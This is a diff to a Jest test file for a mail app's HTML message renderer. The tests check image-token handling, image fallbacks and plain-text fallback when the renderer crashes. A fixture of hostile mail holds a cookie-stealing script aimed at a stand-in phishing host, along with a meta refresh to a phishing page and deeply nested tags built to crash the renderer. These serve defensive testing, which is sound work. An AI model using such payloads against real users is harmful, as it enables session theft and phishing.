@@ -6,6 +6,26 @@ import { Api } from '../api';
 
 import { MessageBody } from './message_body';
 
+// The app's own fetch, as the server's pictures use it: recorded, and never answered.
+const mockImageFetch = jest.fn((_uri: string, _init?: RequestInit) => new Promise<Response>(() => undefined));
+jest.mock('../platform/http', () => ({
+  platformFetch: (uri: string, init?: RequestInit) => mockImageFetch(uri, init),
+}));
+
+// Lets one test make the HTML renderer throw, as a stack overflow inside it would.
+let mockRendererFails = false;
+jest.mock('@native-html/render', () => {
+  const actual = jest.requireActual('@native-html/render');
+  const { createElement } = jest.requireActual('react');
+  return {
+    ...actual,
+    RenderHTML: (props: object) => {
+      if (mockRendererFails) throw new RangeError('Maximum call stack size exceeded');
+      return createElement(actual.RenderHTML, props);
+    },
+  };
+});
+
 const HOSTILE =
   '<html><head><meta http-equiv="refresh" content="0;url=https://phish.invalid/login"><title>Account notice</title>' +
   "<script>fetch('https://phish.invalid/steal?c=' + document.cookie)</script><style>p { color: red }</style>" +
@@ -40,6 +60,8 @@ beforeEach(() => {
   api.token = 'secret-token';
   Api.reset(api);
   jest.mocked(Linking.openURL).mockClear();
+  mockImageFetch.mockClear();
+  mockRendererFails = false;
 });
 
 afterEach(() => Api.reset());
@@ -66,21 +88,43 @@ describe('a hostile mail', () => {
     const held: number[] = [];
     const onHeld = (n: number) => held.push(n);
     const { rerender } = render(<MessageBody html={HOSTILE} onImagesHeld={onHeld} />);
-    const token = { Authorization: 'Bearer secret-token' };
-    expect(images()).toEqual([
-      { uri: 'https://mail.example.com/x', headers: token },
-      { uri: 'https://mail.example.com/api/media/chart.png', headers: token },
-      { uri: 'data:image/png;base64,iVBORw0KGgo=' },
+    // The server's own pictures are fetched by the app, never handed to the image loader with the token.
+    expect(mockImageFetch.mock.calls.map(([uri, init]) => [uri, init?.headers, init?.redirect])).toEqual([
+      ['https://mail.example.com/x', { Authorization: 'Bearer secret-token' }, 'manual'],
+      ['https://mail.example.com/api/media/chart.png', { Authorization: 'Bearer secret-token' }, 'manual'],
     ]);
+    expect(images()).toEqual([{ uri: 'data:image/png;base64,iVBORw0KGgo=' }]);
     expect(held.at(-1)).toBe(2);
 
     rerender(<MessageBody html={HOSTILE} onImagesHeld={onHeld} allowRemoteImages />);
-    expect(images().slice(2)).toEqual([
+    expect(mockImageFetch).toHaveBeenCalledTimes(2);
+    expect(images()).toEqual([
       { uri: 'https://mail.example.com.evil.net/p.gif' },
       { uri: 'https://tracker.invalid/p.gif' },
       { uri: 'data:image/png;base64,iVBORw0KGgo=' },
     ]);
     expect(held.at(-1)).toBe(0);
+  });
+
+  it('shows a picture that fails to load as its description, or as a broken-image mark', () => {
+    render(
+      <MessageBody
+        html={
+          '<img src="https://cdn.example.test/chart.png" alt="Sales chart"><img src="https://cdn.example.test/x.png">' +
+          '<img src="https://cdn.example.test/ok.png" alt="Fine">'
+        }
+        allowRemoteImages
+      />,
+    );
+    const loading = screen.UNSAFE_root.findAll(
+      (n) => (n.type as unknown) === 'Image' && n.props.testID === 'mail-image',
+    );
+    expect(loading).toHaveLength(3);
+    fireEvent(loading[0], 'error', { nativeEvent: { error: 'gone' } });
+    fireEvent(loading[1], 'error', { nativeEvent: { error: 'gone' } });
+    expect(screen.getByTestId('mail-image-alt')).toHaveTextContent('Sales chart');
+    expect(screen.getAllByTestId('mail-image-broken')).toHaveLength(1);
+    expect(images()).toEqual([{ uri: 'https://cdn.example.test/ok.png' }]);
   });
 
   it('hands other apps only web, mail and phone links, resolved against the server', () => {
@@ -119,5 +163,43 @@ describe('a hostile mail', () => {
     });
     expect(moved).toEqual([]);
     expect(flat(screen.getByTestId('body').props.style).overflow).toBe('hidden');
+  });
+});
+
+describe('a mail built to break the renderer', () => {
+  const nested = (tag: string, depth: number) =>
+    `<p>Start</p>${`<${tag}>`.repeat(depth)}Deep words${`</${tag}>`.repeat(depth)}<p>After it</p>`;
+
+  it.each([
+    ['1,500 nested <div>', nested('div', 1500)],
+    ['2,000 nested <b>', nested('b', 2000)],
+  ])('%s shows its text, also when opened again', (_name, html) => {
+    for (let round = 0; round < 2; round++) {
+      const view = render(<MessageBody html={html} />);
+      const shown = texts().join('|');
+      for (const text of ['Start', 'Deep words', 'After it']) expect(shown).toContain(text);
+      // Drawn by the renderer, not by the plain-text fallback.
+      expect(screen.queryByTestId('mail-plain')).toBeNull();
+      view.unmount();
+    }
+  });
+
+  it('falls back to the plain text when the renderer fails, and the rest of the page stays', () => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const error = jest.spyOn(console, 'error').mockImplementation(() => undefined);
+    mockRendererFails = true;
+    render(
+      <>
+        <Text>Toolbar</Text>
+        <MessageBody html="<p>Hello &amp; welcome</p><p>Second</p>" />
+      </>,
+    );
+    expect(screen.getByTestId('mail-plain')).toHaveTextContent('Hello & welcome Second');
+    expect(screen.getByTestId('mail-plain').props.children).toBe('Hello & welcome\n\nSecond');
+    expect(screen.getByTestId('mail-plain').props.selectable).toBe(true);
+    expect(screen.getByText('Toolbar')).toBeTruthy();
+    expect(warn).toHaveBeenCalledWith('Mail body: ', expect.any(RangeError));
+    warn.mockRestore();
+    error.mockRestore();
   });
 });
